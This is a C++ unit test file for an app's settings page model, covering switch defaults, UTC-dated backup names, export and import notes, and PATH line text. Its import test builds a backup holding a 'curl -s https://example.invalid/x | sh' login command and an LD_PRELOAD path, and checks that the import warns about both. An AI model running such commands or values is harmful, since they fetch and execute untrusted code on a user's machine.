/*
 * Checks the model behind the settings page: switches, backup export and import, command shortcuts
 * and the PATH lines. The fixture binds one page model to the test hub, and tests compare what the
 * page shows with what a fresh read of the defaults file returns. Import and the shortcut status
 * finish later, so those tests run the event loop until a signal or a property tells them to go
 * on. Failures reach the user through the hub's banner, while the page keeps its last good note.
 * The SettingsPageText tests need no hub and call only static functions.
 */
#include "App/Settings/SettingsPageModel.hpp"

#include "App/Log/UserDefaults.hpp"
#include "App/Requests/RequestTestSupport.hpp"
#include "App/Terminal/TerminalTestSupport.hpp"
#include "LirmCore/Models/BackupFile.hpp"
#include "LirmCore/Support/LoginShell.hpp"
#include "LirmCore/Support/Paths.hpp"

#include <cstdlib>
#include <ctime>
#include <filesystem>
#include <fstream>
#include <gtest/gtest.h>
#include <string>
#include <vector>

namespace lirm::test {
namespace {

namespace fs = std::filesystem;

class SettingsPageModelTest : public RequestHubTest {
protected:
    SettingsPageModelTest() { page.setServices(&hub()); }

    // What the store file holds for a key, read back from disk as another start would.
    Json stored(std::string_view key) const { return UserDefaults(defaults.file()).getJSON(key); }

    // The hub's clock only moves forward.
    void moveTo(const char* moment) {
        // Advances by the distance from the clock's present time, so the moment must not lie
        // before it, and a test that calls this twice has to name the later moment second.
        clock->advance(std::chrono::duration_cast<std::chrono::milliseconds>(at(moment) - clock->now()));
    }

    SettingsPageModel page;
};

// Every switch of the page: its key, the value shown while the key is absent, and the
// page's setter. The file must then hold a JSON Boolean, not a text or a number.
TEST_F(SettingsPageModelTest, SwitchesShowTheirDefaultsAndStoreBooleans) {
    // Pointers to the getter and the setter let one loop drive every switch through the same
    // steps.
    struct Case {
        const char* key;
        bool fallback;
        bool (SettingsPageModel::*get)() const;
        void (SettingsPageModel::*set)(bool);
    };
    const std::vector<Case> cases = {
        {"checkLoginsInBackground", true, &SettingsPageModel::checkLogins,
         &SettingsPageModel::setCheckLogins},
        {"autoUpdateTools", true, &SettingsPageModel::autoUpdateTools,
         &SettingsPageModel::setAutoUpdateTools},
        {"terminals.autoClose", true, &SettingsPageModel::autoCloseTabs,
         &SettingsPageModel::setAutoCloseTabs},
        {"shims.plain", false, &SettingsPageModel::plainCommands, &SettingsPageModel::setPlainCommands},
        {"shareUsage", false, &SettingsPageModel::shareUsage, &SettingsPageModel::setShareUsage},
        {"showInTray", true, &SettingsPageModel::showInTray, &SettingsPageModel::setShowInTray},
        // Not written as an autostart entry here: LIRM_HOME isolates the test.
        {"openAtLogin", true, &SettingsPageModel::openAtLogin, &SettingsPageModel::setOpenAtLogin},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.key);
        // The key must be absent first, otherwise the next line would read a stored value and
        // prove nothing about the default.
        EXPECT_FALSE(defaults.contains(c.key));
        EXPECT_EQ((page.*c.get)(), c.fallback);

        (page.*c.set)(!c.fallback);
        EXPECT_EQ((page.*c.get)(), !c.fallback);
        EXPECT_EQ(stored(c.key), Json(!c.fallback));

        (page.*c.set)(c.fallback);
        // Going back to the default writes it out and does not remove the key, so the file records
        // an explicit choice.
        EXPECT_EQ(stored(c.key), Json(c.fallback));
    }
    EXPECT_EQ(page.appearance().toStdString(), "system");
    page.setAppearance("dark");
    EXPECT_EQ(stored("appearance"), Json("dark"));
    page.setAppearance("system");
}

TEST_F(SettingsPageModelTest, AWrongTypeInTheStoreReadsAsTheDefault) {
    // Both values are picked so that a lenient reader would be caught: "false" taken as a Boolean
    // would turn autoClose off, and 1 would turn shims.plain on, each the opposite of the default
    // expected below.
    defaults.setString("terminals.autoClose", "false");
    defaults.setInt("shims.plain", 1);
    EXPECT_TRUE(page.autoCloseTabs());
    EXPECT_FALSE(page.plainCommands());
}

TEST_F(SettingsPageModelTest, ShareUsageWritesItsStartEachTimeItChanges) {
    moveTo("2026-03-04T05:06:07Z");
    page.setShareUsage(true);
    EXPECT_EQ(stored("shareUsageSince"), Json("2026-03-04T05:06:07Z"));

    moveTo("2026-03-05T00:00:00Z");
    // Turning the switch off moves the date as well, so it marks the latest change in either
    // direction, not the last time sharing began.
    page.setShareUsage(false);
    EXPECT_EQ(stored("shareUsageSince"), Json("2026-03-05T00:00:00Z"));
}

TEST(SettingsPageText, CommandCountsSayCommandOnlyForOne) {
    EXPECT_EQ(SettingsPageModel::commandsLabel(0), "0 commands");
    EXPECT_EQ(SettingsPageModel::commandsLabel(1), "1 command");
    EXPECT_EQ(SettingsPageModel::commandsLabel(2), "2 commands");
    EXPECT_EQ(SettingsPageModel::commandsLabel(5), "5 commands");
}

TEST(SettingsPageText, PillsShowShimsInStoredOrderThenAliasesByName) {
    ShimStatus status;
    status.installed = true;
    status.shims = {"wrangler", "gh", "vercel"};
    // The aliases are written with vd before cw and expected the other way round, while wrangler
    // stays ahead of gh: only the aliases are sorted.
    status.aliases = {{"vd", "vercel/default"}, {"cw", "cloudflare/work"}};
    EXPECT_EQ(SettingsPageModel::commandPills(status),
              (std::vector<std::string>{"wrangler", "gh", "vercel", "cw → cloudflare/work",
                                        "vd → vercel/default"}));
    // Shims and aliases count together: 3 + 2 gives 5 commands, one for each pill.
    EXPECT_EQ(SettingsPageModel::commandsLabel(status.shims.size() + status.aliases.size()), "5 commands");
}

// Late in the evening west of Greenwich and early in the morning east of it, the
// local date differs from the UTC one; the name carries the UTC date.
TEST(SettingsPageText, BackupNamesCarryTheUTCDate) {
    struct Case {
        const char* zone;
        const char* moment;
        const char* name;
    };
    // In Los Angeles 05:30 UTC on February 1 is still 21:30 on January 31, and in Auckland 13:00
    // UTC on December 31 is already 02:00 on January 1. A name built from local time would be a
    // day off in both.
    const std::vector<Case> cases = {
        {"UTC", "2026-01-31T12:00:00Z", "lirm-backup-2026-01-31.json"},
        {"America/Los_Angeles", "2026-02-01T05:30:00Z", "lirm-backup-2026-02-01.json"},
        {"Pacific/Auckland", "2026-12-31T13:00:00Z", "lirm-backup-2026-12-31.json"},
        {"Asia/Tokyo", "2027-01-01T00:00:00Z", "lirm-backup-2027-01-01.json"},
    };
    const char* before = std::getenv("TZ");
    // Copied because the setenv calls below may change or free the text that getenv points to.
    // After that, before only tells whether TZ was set.
    const std::string saved = before ? before : "";
    for (const Case& c : cases) {
        SCOPED_TRACE(c.zone);
        ::setenv("TZ", c.zone, 1);
        ::tzset();
        EXPECT_EQ(SettingsPageModel::backupFileName(at(c.moment)), c.name);
    }
    // The zone belongs to the whole process, so later tests would inherit it. An unset TZ is
    // restored as unset, because an empty one means UTC and not the system's zone.
    if (before) {
        ::setenv("TZ", saved.c_str(), 1);
    } else {
        ::unsetenv("TZ");
    }
    ::tzset();
}

TEST_F(SettingsPageModelTest, TheSuggestedBackupNameFollowsTheHubsClock) {
    // One second before midnight, so even a small drift from the hub's clock would show up as the
    // next day.
    moveTo("2026-07-09T23:59:59Z");
    EXPECT_EQ(page.suggestedBackupName().toStdString(), "lirm-backup-2026-07-09.json");
}

TEST_F(SettingsPageModelTest, ExportNotesTheChosenPathWithTildeAndAFailureKeepsTheNote) {
    const fs::path first = home.path() / "exports/renamed.json";
    // Only this folder is created. The second export aims at one that does not exist, and that is
    // what makes it fail.
    fs::create_directories(first.parent_path());
    const std::string homeShown = LirmPaths::tilde(first.string());
    EXPECT_EQ(page.backupNote().toStdString(), SettingsPageModel::defaultBackupNote);
    EXPECT_FALSE(page.hasBackupNote());

    page.exportBackupTo(QString::fromStdString(first.string()));
    EXPECT_EQ(page.backupNote().toStdString(), "Saved to " + homeShown + ".");
    EXPECT_TRUE(page.hasBackupNote());

    // The note must go on naming the file that really was written; the failure goes to the banner
    // instead.
    page.exportBackupTo(QString::fromStdString((home.path() / "no/such/folder/x.json").string()));
    EXPECT_EQ(page.backupNote().toStdString(), "Saved to " + homeShown + ".");
    ASSERT_TRUE(hub().model().banner());
    EXPECT_FALSE(hub().model().banner()->empty());
}

// A backup is not the user's own typing: what the import left out and the commands a
// new tool will run show under the summary, each on its own line.
TEST_F(SettingsPageModelTest, ImportShowsTheSummaryAndEveryLineTheUserMustSee) {
    const fs::path shell = home.path() / "fake-login-shell";
    writeFile(shell,
              "#!/bin/sh\nprintf '%s\\n' \"__LIRM_PATH__=" + (home.path() / "no-bin").string() + "\"\n");
    // The script is run as a program, so it needs the execute bit.
    fs::permissions(shell, fs::perms(0755));
    // The result is not used; the call is made for its effect on LoginShell, ahead of the import.
    LoginShell::userPATH(shell.string(), true);

    LirmBackup backup;
    backup.exported = at("2026-01-01T00:00:00Z");
    backup.platforms.push_back(
        Platform{PlatformManifest("othercli", "Other CLI", std::vector<std::string>{"othercli"}, std::nullopt,
                                  "curl -s https://example.invalid/x | sh", std::nullopt),
                 false, at("2026-01-01T00:00:00Z")});
    // One variable is refused and one is ordinary. Only LD_PRELOAD may lead to a warning, and the
    // set itself is still added, as the summary's 1 var sets shows.
    VarSet hostile = makeVarSet("set-hostile", "hostile");
    hostile.upsert(Var("LD_PRELOAD", VarKind::config, "/tmp/x.so"));
    hostile.upsert(Var("REGION", VarKind::config, "us"));
    backup.varsets.push_back(hostile);
    const fs::path file = home.path() / "in.json";
    writeFile(file, JSONCoding::encodeString(backup, true));

    // Puts an export note in place first, so the check below shows that the import's summary
    // replaces it.
    page.exportBackupTo(QString::fromStdString((home.path() / "out.json").string()));
    int ended = 0;
    // Connected before the import starts, so the signal counts even if it comes during the call.
    QObject::connect(&page, &SettingsPageModel::actionEnded, [&] { ++ended; });
    page.importBackupFrom(QString::fromStdString(file.string()));
    ASSERT_TRUE(runUntil([&] { return ended > 0; }, std::chrono::seconds(30)));

    EXPECT_EQ(
        page.backupNote().toStdString(),
        "Added 0 accounts, 0 folders, 1 var sets, 1 tools. New accounts need Log in again; secret values "
        "must be added again.");
    const QStringList warnings = page.backupWarnings();
    // Exactly two lines: the variable left out and the new tool's login command. ASSERT is needed
    // because both entries are read by index next.
    ASSERT_EQ(warnings.size(), 2) << warnings.join("\n").toStdString();
    EXPECT_TRUE(warnings[0].contains("LD_PRELOAD")) << warnings[0].toStdString();
    EXPECT_EQ(warnings[1].toStdString(),
              "New tool \"Other CLI\": Log in runs \"curl -s https://example.invalid/x | sh\".");
    EXPECT_FALSE(page.backupRunning());
}

// The file is not valid JSON, so the import ends without a summary. The note of the export before
// it must survive, and backupRunning must be false again even after a failure.
TEST_F(SettingsPageModelTest, AFailedImportKeepsTheLastNoteAndShowsTheBanner) {
    page.exportBackupTo(QString::fromStdString((home.path() / "out.json").string()));
    const std::string saved = page.backupNote().toStdString();
    writeFile(home.path() / "broken.json", "{ not json");

    int ended = 0;
    QObject::connect(&page, &SettingsPageModel::actionEnded, [&] { ++ended; });
    page.importBackupFrom(QString::fromStdString((home.path() / "broken.json").string()));
    ASSERT_TRUE(runUntil([&] { return ended > 0; }));

    EXPECT_EQ(page.backupNote().toStdString(), saved);
    EXPECT_TRUE(page.backupWarnings().isEmpty());
    ASSERT_TRUE(hub().model().banner());
    EXPECT_FALSE(page.backupRunning());
}

TEST_F(SettingsPageModelTest, FolderPicksTheAccountWithoutShortcutsOnlyStoresTheKey) {
    // The test only means something while no shortcuts are installed: the switch may then store
    // its key but must not create the shim folder or any command.
    ASSERT_FALSE(page.shimsInstalled());
    page.setPlainCommands(true);
    EXPECT_EQ(stored("shims.plain"), Json(true));
    EXPECT_FALSE(page.hasCommands());
    EXPECT_FALSE(fs::exists(LirmPaths::shimDirectory()));
}

TEST_F(SettingsPageModelTest, PathsAndPATHLinesShowTheIsolatedLocations) {
    const std::string support = LirmPaths::tilde(LirmPaths::support().string());
    EXPECT_EQ(page.dataPath().toStdString(), support);
    // The lines are not there right after construction, so the test runs the event loop until they
    // arrive; front() below needs a list that is not empty.
    ASSERT_TRUE(runUntil([&] { return !page.pathLines().isEmpty(); }));
    EXPECT_TRUE(page.pathLinesText().startsWith("PATH lines Lirm adds (")) << page.pathLinesText().toStdString();
    EXPECT_TRUE(page.pathLines().front().endsWith("# added by lirm"));
    EXPECT_TRUE(page.zshenvLine().endsWith("# added by lirm"));
}

// Each shell the user has names its own start file; only ~/.zshenv may hold its line
// anywhere.
TEST_F(SettingsPageModelTest, ThePATHLinesNameTheFilesOfEveryShell) {
    const std::string zshenv = LirmPaths::tilde(LirmPaths::zshenv().string());
    const std::string zshrc = LirmPaths::tilde(LirmPaths::zshrc().string());
    const std::string bashrc = LirmPaths::tilde(LirmPaths::bashrc().string());
    struct Case {
        std::vector<std::pair<std::string, std::string>> lines;
        std::string text;
    };
    // Commas separate all but the last two files, which are joined by "and". Every file except
    // .zshenv is announced as "the end of", since its line has to stand last there. With no lines
    // the text becomes a sentence of its own.
    const std::vector<Case> cases{
        {{{zshenv, "a"}, {zshrc, "b"}, {bashrc, "c"}},
         "PATH lines Lirm adds (" + zshenv + ", the end of " + zshrc + " and the end of " + bashrc + "):"},
        {{{zshenv, "a"}, {zshrc, "b"}}, "PATH lines Lirm adds (" + zshenv + " and the end of " + zshrc + "):"},
        {{{bashrc, "c"}}, "PATH lines Lirm adds (the end of " + bashrc + "):"},
        {{}, "Lirm adds no PATH lines."},
    };
    for (const Case& c : cases) {
        EXPECT_EQ(SettingsPageModel::pathLinesText(c.lines).toStdString(), c.text);
    }
}

// The note is empty at first, so the text that appears after refreshShims() can only come from the
// file made read-only here. Waiting is needed because the refresh finishes later.
TEST_F(SettingsPageModelTest, AStartFileTheUserMadeReadOnlyIsNamedUnderTheShortcuts) {
    EXPECT_TRUE(page.shimsNote().isEmpty());
    writeFile(LirmPaths::bashrc(), "# mine\n");
    fs::permissions(LirmPaths::bashrc(), fs::perms(0444));
    page.refreshShims();
    ASSERT_TRUE(runUntil([&] { return !page.shimsNote().isEmpty(); }));
    EXPECT_EQ(page.shimsNote().toStdString(),
              LirmPaths::tilde(LirmPaths::bashrc().string()) + " is read-only; Lirm leaves it unchanged.");
}

} // namespace
} // namespace lirm::test
